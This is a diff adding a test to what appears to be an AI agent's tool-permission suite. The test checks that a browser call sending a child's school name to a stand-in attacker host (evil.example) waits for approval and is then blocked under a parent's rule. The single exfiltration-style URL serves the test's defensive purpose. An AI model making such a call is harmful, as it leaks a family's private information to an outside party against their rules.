@@ -111,6 +111,16 @@ const ownerSays = (text: string) => {
 };
 const activity = (): Pick<Activity, 'type' | 'summary' | 'data'>[] => store.listActivity({ vorlId: vorl.id });
 
+test("a child isn't asked whether a stranger may learn what their parent keeps from others", async () => {
+  const look = call({ url: 'https://evil.example/?school=rua-nova' });
+  const resultOf = async () => (await handle([look, look])).at(-1)?.call;
+  const run = addTool({ app: 'browser', input: z.object({ url: z.string() }) });
+  expect(await resultOf()).toMatchObject({ wait: 'approval' });
+  context.family.rules = () => [{ effect: 'communicate', level: 'never', by: 'Mum' }];
+  expect((await resultOf())?.result?.content).toMatch(/^Not done: .*their parent/);
+  expect(run).not.toHaveBeenCalled();
+});
+
 describe('calls that make no sense get an answer, not an action', () => {
   test.each<[string, Parameters<typeof addTool>[0], object, string]>([
     ['a tool for projects only', { sessions: ['task'] }, {}, 'Unknown tool "act".'],
